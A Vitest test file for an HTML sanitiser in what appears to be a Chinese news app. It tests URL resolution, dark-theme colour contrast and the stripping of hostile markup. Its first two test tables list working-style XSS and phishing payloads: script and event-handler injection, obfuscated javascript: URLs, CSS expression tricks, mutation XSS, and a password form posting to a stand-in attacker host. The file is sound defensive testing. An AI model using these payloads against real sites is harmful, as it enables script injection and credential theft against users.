// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize';

/**
 * No trailing slash here; vetUrl adds one before resolving, so "upload/2026/a.jpg" lands directly
 * under the host.
 */
const BASE = 'https://api.verdaxi.test';

/** Parses the sanitised text back so cases look at elements, not at spelling. */
function dom(html: string, base = BASE): HTMLElement {
  // The div is never attached to the document; it only serves as a parser for the sanitised text.
  const div = document.createElement('div');
  div.innerHTML = sanitizeHtml(html, base);
  return div;
}

function everyAttr(root: HTMLElement): Array<[string, string]> {
  // querySelectorAll returns descendants only, so the wrapper div itself is not listed. Both
  // collections are spread because they lack flatMap and map.
  return [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => [a.name, a.value] as [string, string]));
}

describe('sanitizeHtml against hostile rich text', () => {
  // Each row pairs its hostile markup with a plain paragraph, so a sanitiser that simply returned
  // nothing would fail as well.
  it.each([
    ['script element', '<p>正文</p><script>alert(1)</script>'],
    ['script hidden in upper case', '<SCRIPT SRC="//evil.test/x.js"></SCRIPT><p>正文</p>'],
    ['event handler on a picture', '<img src="a.png" onerror="alert(1)"><p>正文</p>'],
    ['event handler on svg', '<svg onload="alert(1)"><circle r="3"/></svg><p>正文</p>'],
    ['javascript: link', '<a href="javascript:alert(1)">点我</a><p>正文</p>'],
    ['javascript: link split by a tab and entities', '<a href="jav&#x09;ascript&colon;alert(1)">点我</a><p>正文</p>'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">点我</a><p>正文</p>'],
    ['data: html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a><p>正文</p>'],
    ['data: svg picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+"><p>正文</p>'],
    ['iframe', '<iframe src="https://evil.test"></iframe><p>正文</p>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf"><p>正文</p>'],
    ['svg foreignObject carrying html', '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg><p>正文</p>'],
    ['svg use pointing outside', '<svg><use href="https://evil.test/sprite.svg#x"/></svg><p>正文</p>'],
    ['svg use with xlink outside', '<svg><use xlink:href="data:image/svg+xml;base64,PHN2Zz4=#x"/></svg><p>正文</p>'],
    ['animate rewriting href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">点我</text></a></svg><p>正文</p>'],
    ['set rewriting href', '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text y="20">点我</text></a></svg><p>正文</p>'],
    ['style sheet restyling the app', '<style>body{display:none}</style><p>正文</p>'],
    ['style expression', '<p style="width: expression(alert(1))">正文</p>'],
    ['style expression hidden by escapes', '<p style="width: expr\\65 ssion(alert(1))">正文</p>'],
    ['style javascript url', '<p style="background:url(javascript:alert(1))">正文</p>'],
    ['style binding', '<p style="-moz-binding:url(https://evil.test/x.xml#x)">正文</p>'],
    ['base tag redirecting addresses', '<base href="https://evil.test/"><p>正文</p>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test"><p>正文</p>'],
    ['mutation through a noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript><p>正文</p>'],
    ['form action to javascript', '<form action="javascript:alert(1)"><button>提交</button></form><p>正文</p>'],
  ])('%s: nothing that runs survives, the text stays', (_name, hostile) => {
    // The raw string is kept beside the parsed tree because the alert(1) check below must also
    // catch script source left behind as ordinary text, which no element or attribute check would
    // notice.
    const out = sanitizeHtml(hostile, BASE);
    const root = dom(hostile);
    expect(root.querySelector('script, iframe, object, embed, foreignObject, style, base, meta, animate, set, noscript')).toBeNull();
    for (const [name, value] of everyAttr(root)) {
      expect(name.startsWith('on'), `${name}=${value}`).toBe(false);
      // Whitespace is stripped first so a scheme split by a tab still matches. Only data:text and
      // data:image/svg are refused here, since raster data pictures are allowed on img.
      expect(value.replace(/\s/g, '').toLowerCase()).not.toMatch(/^(javascript|vbscript|data:text|data:image\/svg)/);
      // The backslash is refused because styles are written back with their escapes undone. In the
      // row with "expr\65 ssion", hex 65 is "e" and the space after it is swallowed, giving
      // "expression(", which makes safeStyle drop the whole attribute.
      if (name === 'style') expect(value.toLowerCase()).not.toMatch(/expression|javascript|binding|\\/);
    }
    for (const use of root.querySelectorAll('use')) {
      // endsWith covers both href and xlink:href. When no use element is left, the loop has
      // nothing to check and passes.
      for (const a of use.attributes) if (a.name.endsWith('href')) expect(a.value.startsWith('#')).toBe(true);
    }
    expect(out).not.toMatch(/alert\(1\)/i);
    expect(root.textContent).toContain('正文');
  });
});

describe('sanitizeHtml against phishing and overlays', () => {
  it.each([
    ['form posting to a foreign site', '<form action="https://evil.test/login" method="post"><input name="pwd" type="password"><button>登录</button></form><p>正文</p>'],
    ['controls outside a form', '<input type="text" value="账号"><select><option>A</option></select><textarea>说明</textarea><p>正文</p>'],
    ['control tied to a form by id', '<button form="f1" formaction="https://evil.test">提交</button><p>正文</p>'],
    ['popover over the page', '<div popover="manual" id="x">假弹窗</div><a popovertarget="x">打开</a><p>正文</p>'],
    ['dialog element', '<dialog open>请重新登录</dialog><p>正文</p>'],
  ])('%s: no form, control or top-layer element is left', (_n, hostile) => {
    const root = dom(hostile);
    // The attribute selectors matter as much as the tags: a button can be tied to a form elsewhere
    // by its form attribute, and popover works on a plain div.
    expect(root.querySelector('form, input, button, select, option, textarea, dialog, [popover], [popovertarget], [form], [formaction]')).toBeNull();
    expect(root.textContent).toContain('正文');
  });

  // Rows hold bare declarations, which the test puts on a link. In the escaped row "\66 ixed"
  // reads as "fixed", so position is refused, z-index goes too, and with nothing left the
  // attribute is removed.
  it.each([
    ['a fixed full-screen link', 'position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999'],
    ['an absolute link', 'position: absolute; inset: 0'],
    ['sticky positioning', 'position:sticky;top:0'],
    ['fixed hidden by case and escapes', 'POSITION: \\66 ixed; Z-INDEX: 10'],
    ['negative margins covering the page', 'display:block;margin:-2000px 0 0 -2000px;width:5000px;height:5000px'],
    ['a negative side margin', 'margin-top: -100vh'],
    ['a giant transform', 'transform: scale(80)'],
    ['relative offsets', 'position: relative; top: -500px'],
    ['a foreign background', 'background:url(https://evil.test/track.png)'],
    ['a quoted background image', 'background-image: url("//evil.test/x.png")'],
    ['an image-set', 'background-image: image-set("https://evil.test/x.png" 1x)'],
  ])('%s: nothing that lifts or loads stays in the style', (_n, style) => {
    const root = dom(`<p><a href="https://evil.test" style="${style}">立即领取</a>正文</p>`);
    // A style that was dropped entirely reads as the empty text here, which is a valid outcome for
    // these rows.
    const kept = (root.querySelector('a')?.getAttribute('style') ?? '').toLowerCase();
    // Large sizes alone may stay, as they remain in the flow: the row with margin -2000px ends as
    // "display: block; width: 5000px; height: 5000px", where only the margin is gone.
    expect(kept).not.toMatch(/fixed|absolute|sticky|inset|top|left|z-index|transform|url|image-set|-\d/);
    // Proves the link itself survived and went through the address hook; without this, a removed
    // link would pass the style check above.
    expect(root.querySelector('a')?.getAttribute('target')).toBe('_blank');
  });

  it('keeps the harmless part of a style, in flow, and pictures with web addresses', () => {
    const root = dom('<p style="position:relative;color:#209354;margin:0 0 8px;text-align:center;z-index:5">正文</p><img src="https://cdn.test/chart.png">');
    // Sizes in px come out in rem, so they grow with the reader's text size.
    expect(root.querySelector('p')?.getAttribute('style')).toBe('position: relative; color: #209354; margin: 0 0 0.5rem; text-align: center');
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://cdn.test/chart.png');
  });
});

describe('sanitizeHtml keeps ordinary rich text', () => {
  it('keeps formatting, tables, inline colours and raster data pictures', () => {
    const html =
      '<h2>碳市场周报</h2><p style="color:#209354;text-align:center"><strong>全国碳价</strong>上涨 <em>2.3%</em></p>' +
      '<table><tr><td>CEA</td><td>98.5</td></tr></table><img src="data:image/png;base64,iVBORw0KGgo=" alt="走势">';
    const root = dom(html);
    expect(root.querySelector('h2')?.textContent).toBe('碳市场周报');
    expect(root.querySelector('p')?.getAttribute('style')).toContain('color');
    expect(root.querySelector('td')?.textContent).toBe('CEA');
    // A data: address is kept only in the src of an img, and only for the listed raster types in
    // base64.
    expect(root.querySelector('img')?.getAttribute('src')).toMatch(/^data:image\/png;base64,/);
  });

  // Columns are label, markup, the tag and attribute to read, and the expected value.
  // "../news/1.htm" cannot climb above the host root, so it gives /news/1.htm. Addresses with an
  // allowed scheme, such as https: or tel:, come back unchanged.
  it.each([
    ['relative picture', '<img src="upload/2026/a.jpg">', 'img', 'src', `${BASE}/upload/2026/a.jpg`],
    ['root-relative picture', '<img src="/uploads/b.png">', 'img', 'src', `${BASE}/uploads/b.png`],
    ['parent-relative link', '<a href="../news/1.htm">原文</a>', 'a', 'href', `${BASE}/news/1.htm`],
    ['absolute picture untouched', '<img src="https://cdn.test/c.png">', 'img', 'src', 'https://cdn.test/c.png'],
    ['video poster', '<video poster="cover.jpg" src="v.mp4"></video>', 'video', 'poster', `${BASE}/cover.jpg`],
    ['phone link kept', '<a href="tel:4008001234">客服</a>', 'a', 'href', 'tel:4008001234'],
  ])('%s resolves against the base address', (_n, html, tag, attr, expected) => {
    expect(dom(html).querySelector(tag)?.getAttribute(attr)).toBe(expected);
  });

  it('a base address with a path and a trailing slash resolves below that path', () => {
    // sanitizeHtml strips the trailing slash and vetUrl puts one back. Without it, URL resolution
    // would replace the last segment and "img/a.png" would lose "/api".
    expect(dom('<img src="img/a.png">', 'https://h.test/api/').querySelector('img')?.getAttribute('src')).toBe('https://h.test/api/img/a.png');
  });

  it('without a base address relative addresses stay relative (same origin in the web build)', () => {
    // The empty text must be passed explicitly, since leaving the argument out would make dom use
    // BASE.
    expect(dom('<img src="/uploads/x.png">', '').querySelector('img')?.getAttribute('src')).toBe('/uploads/x.png');
  });

  it('outside links open a new window without a handle on ours; in-page anchors stay', () => {
    const root = dom('<a href="https://example.org">外链</a><a href="#part2">下文</a>');
    const [out, inPage] = [...root.querySelectorAll('a')];
    expect(out?.getAttribute('target')).toBe('_blank');
    // With noopener the opened page gets no window.opener, and noreferrer also withholds the
    // referring address.
    expect(out?.getAttribute('rel')).toBe('noopener noreferrer');
    // Comparing with false also fails when the anchor is missing, because the optional call then
    // gives undefined.
    expect(inPage?.hasAttribute('target')).toBe(false);
  });

  it.each([
    ['empty', ''],
    ['not text', 42 as unknown as string],
  ])('%s input gives the empty text', (_n, v) => {
    expect(sanitizeHtml(v, BASE)).toBe('');
  });
});

describe('sanitizeHtml for the dark theme', () => {
  const darkDom = (html: string) => {
    const el = document.createElement('div');
    el.innerHTML = sanitizeHtml(html, BASE, { dark: true });
    return el;
  };

  it.each([
    ['black text', 'color: #000', null],
    ['dark grey text', 'color:#333333', null],
    ['a translucent dark text', 'color: rgba(0, 0, 0, 0.8)', null],
    ['a named dark colour', 'color: navy', null],
    ['a colour it cannot read', 'color: var(--x)', null],
    ['light text on its own', 'color: #f5f5f5', 'color: #f5f5f5'],
    ['a bright accent', 'color: rgb(255, 200, 0)', 'color: rgb(255, 200, 0)'],
    ['a light hsl colour', 'color: hsl(120, 60%, 70%)', 'color: hsl(120, 60%, 70%)'],
  ])('%s: kept only when it reaches 4.5:1 on the dark ground', (_n, style, kept) => {
    expect(darkDom(`<p style="${style}">正文</p>`).querySelector('p')?.getAttribute('style') ?? null).toBe(kept);
  });

  it('drops the markup\'s own grounds, which would leave light text on a white box', () => {
    const root = darkDom('<p style="background:#fff;color:#eee;font-size:14px">正文</p><table bgcolor="#ffffff"><tr><td style="background-color:#fafafa">CEA</td></tr></table><font color="#222">旧式</font>');
    expect(root.querySelector('p')?.getAttribute('style')).toBe('color: #eee; font-size: 0.875rem');
    expect(root.querySelector('table')?.hasAttribute('bgcolor')).toBe(false);
    expect(root.querySelector('td')?.hasAttribute('style')).toBe(false);
    expect(root.querySelector('font')?.hasAttribute('color')).toBe(false);
  });

  it('the light theme keeps the colours as written', () => {
    expect(dom('<p style="color:#333;background:#fff">正文</p>').querySelector('p')?.getAttribute('style')).toBe('color: #333; background: #fff');
  });
});
